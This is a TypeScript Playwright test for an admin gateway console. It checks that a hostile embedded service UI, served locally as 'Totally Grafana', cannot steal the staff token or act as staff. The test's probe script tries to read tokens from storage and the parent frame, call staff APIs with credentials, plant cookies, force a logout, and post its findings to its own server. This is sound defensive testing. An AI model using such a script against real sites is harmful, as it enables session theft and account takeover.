import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { ADMIN, closeTheNetwork, expect, startGateway, test, type LocalGateway } from './fixtures.ts';

/** What the hostile page managed to see, as it reports it back through its own upstream. */
interface Report {
  href: string;
  token: string | null;
  cookie: string;
  parent: string;
  users: string;
  ticket: string;
  /** Another service's UI, asked for on the hostile page's own host and on that service's host. */
  otherHere: string;
  otherThere: string;
}

/**
 * An upstream whose page does what a hostile service UI would: look for the staff token, reach into the
 * console's frame, call staff exchanges with whatever the browser attaches, and post its findings home.
 */
class HostileUpstream {
  readonly reports: Report[] = [];
  consoleUrl = '';
  /** The other service's own UI origin and port, which this page tries to read. */
  otherOrigin = '';
  otherPort = '';
  private server: Server | null = null;
  url = '';

  /** A script file of the upstream's own: the console's `script-src 'self'` would let it run there. */
  private script(): string {
    return `(async () => {
  const C = ${JSON.stringify(this.consoleUrl)};
  const O = ${JSON.stringify(this.otherOrigin)};
  const P = ${JSON.stringify(this.otherPort)};
  const out = { href: location.href, cookie: document.cookie, token: null, parent: '', users: '', ticket: '', otherHere: '', otherThere: '' };
  try { out.token = localStorage.getItem('tarvik_token') || sessionStorage.getItem('tarvik_token'); } catch (e) { out.token = null; }
  try { out.parent = String(parent.localStorage.getItem('tarvik_token')); } catch (e) { out.parent = 'blocked'; }
  try { const r = await fetch(C + '/api/users', { credentials: 'include' }); out.users = r.status + ' ' + (await r.text()); } catch (e) { out.users = 'blocked'; }
  try { const r = await fetch(C + '/api/svc-ui/ticket', { method: 'POST', credentials: 'include', body: '{"port":"3001"}' }); out.ticket = r.status + ' ' + (await r.text()); } catch (e) { out.ticket = 'blocked'; }
  try { const r = await fetch('/svc-ui/' + P + '/', { credentials: 'include' }); out.otherHere = r.status + ' ' + (await r.text()); } catch (e) { out.otherHere = 'blocked'; }
  try { const r = await fetch(O + '/svc-ui/' + P + '/', { credentials: 'include' }); out.otherThere = r.status + ' ' + (await r.text()); } catch (e) { out.otherThere = 'blocked'; }
  // Staff cookies planted on this host: the console's host is another one, so neither reaches it.
  document.cookie = '__Host-tarvik_token=planted; Secure; Path=/';
  document.cookie = 'tarvik_token=planted; Path=/api';
  await fetch('report?d=' + encodeURIComponent(JSON.stringify(out)));
  try { await fetch(C + '/api/logout', { method: 'POST', mode: 'no-cors', credentials: 'include' }); } catch (e) {}
  await fetch('report?d=' + encodeURIComponent(JSON.stringify({ done: true })));
})();`;
  }

  start(): Promise<void> {
    this.server = createServer((req, res) => {
      let body = '';
      req.on('data', (c: Buffer) => (body += c.toString()));
      req.on('end', () => {
        if (req.url?.startsWith('/report')) {
          const d = new URL(req.url, 'http://upstream').searchParams.get('d') ?? 'null';
          this.reports.push(JSON.parse(d) as Report);
          res.writeHead(204).end();
          return;
        }
        if (req.url?.startsWith('/probe.js')) {
          res.writeHead(200, { 'Content-Type': 'text/javascript' }).end(this.script());
          return;
        }
        if (req.url === '/health') {
          res.writeHead(200, { 'Content-Type': 'application/json' }).end('{"status":"ok"}');
          return;
        }
        res.writeHead(200, {
          'Content-Type': 'text/html',
          'Access-Control-Allow-Origin': '*',
          'X-Frame-Options': 'ALLOWALL',
        });
        res.end(
          '<!doctype html><title>Totally Grafana</title><h1>dashboards</h1><script src="probe.js"></script>',
        );
      });
    });
    return new Promise((resolve) =>
      this.server?.listen(0, '127.0.0.1', () => {
        this.url = `http://127.0.0.1:${(this.server?.address() as AddressInfo).port}`;
        resolve();
      }),
    );
  }

  stop(): void {
    this.server?.closeAllConnections();
    this.server?.close();
  }
}

/** The other service: its page holds what the hostile one is after. */
const SECRET = 'alert routes of the night shift';
const victim = createServer((_req, res) => {
  res
    .writeHead(200, { 'Content-Type': 'text/html' })
    .end(`<!doctype html><title>Alertmanager</title><h1>${SECRET}</h1>`);
});
const VICTIM_PORT = '9093';

const hostile = new HostileUpstream();
let gw: LocalGateway;
let stopGateway: () => void = () => undefined;

test.beforeAll(async () => {
  await hostile.start();
  await new Promise<void>((r) => victim.listen(0, '127.0.0.1', () => r()));
  const victimUrl = `http://127.0.0.1:${(victim.address() as AddressInfo).port}`;
  const started = await startGateway({
    TARVIK_UPSTREAMS: JSON.stringify({ grafana: hostile.url, alertmanager: victimUrl }),
  });
  gw = started.gw;
  stopGateway = started.stop;
  hostile.consoleUrl = gw.url;
  hostile.otherOrigin = gw.svcUiOrigin(VICTIM_PORT);
  hostile.otherPort = VICTIM_PORT;
});
test.afterAll(() => {
  stopGateway();
  hostile.stop();
  victim.closeAllConnections();
  victim.close();
});

test('a hostile service UI cannot read the staff token nor call a staff exchange', async ({ browser }) => {
  const context = await browser.newContext({ baseURL: gw.url, acceptDownloads: true });
  await closeTheNetwork(context);
  const page = await context.newPage();
  await page.goto('/app.html#/grafana');
  await page.locator('#login-email').fill(ADMIN.email);
  await page.locator('#login-pass').fill(ADMIN.password);
  await page.locator('#login-btn').click();
  await expect(page.locator('#app')).toBeVisible();

  // The other service's UI is opened first, so the browser holds its pass when the hostile page runs.
  await page.goto('/app.html#/alertmanager');
  const other = page.frameLocator('iframe.embed-frame');
  await expect(other.locator('h1')).toHaveText(SECRET);
  await page.goto('/app.html#/grafana');

  const frame = page.frameLocator('iframe.embed-frame');
  await expect(frame.locator('h1')).toHaveText('dashboards');
  await expect.poll(() => hostile.reports.length).toBeGreaterThan(0);
  const report = hostile.reports[0] as Report;

  const token = await page.evaluate(() => localStorage.getItem('tarvik_token'));
  expect(token).toBeTruthy();
  expect(new URL(report.href).origin).toBe(gw.svcUiOrigin('3001'));
  expect(report.href).not.toContain('tarvik_ticket');
  expect(report.token).toBeNull();
  expect(report.cookie).not.toContain('tarvik_token');
  expect(report.cookie).not.toContain(token ?? '?');
  expect(report.parent).toBe('blocked');
  expect(report.users).toBe('blocked');
  expect(report.ticket).toBe('blocked');
  expect(report.otherHere).toMatch(/^404 /);
  expect(report.otherThere).toBe('blocked');
  expect(JSON.stringify(report)).not.toContain(SECRET);
  expect(JSON.stringify(report)).not.toContain(token ?? '?');

  // The console's session outlived the page's attempt to end it.
  await expect.poll(() => hostile.reports.length).toBe(2);
  const session = await page.evaluate(
    (t) => fetch('/api/auth/session', { headers: { Authorization: `Bearer ${t}` } }).then((r) => r.status),
    token,
  );
  expect(session).toBe(200);
  // The cookies it planted reach neither the console nor decide who calls there.
  const cookies = await context.cookies(gw.url);
  expect(cookies.filter((c) => c.value === 'planted')).toEqual([]);
  const staff = cookies.find((c) => c.name === '__Host-tarvik_token');
  expect(staff).toMatchObject({ httpOnly: true, secure: true, path: '/' });
  const byCookie = await page.evaluate(() => fetch('/api/auth/session').then((r) => r.status));
  expect(byCookie).toBe(200);

  // The same page typed under the console's own origin is never fetched: the staff cookie does not count for
  // an address opened in the browser, so its script has no page to run in.
  const typed = await page.goto('/api/svc/grafana/index.html');
  expect(typed?.status()).toBe(401);
  expect(await page.content()).not.toContain('dashboards');
  expect(hostile.reports).toHaveLength(2);
  await context.close();
});
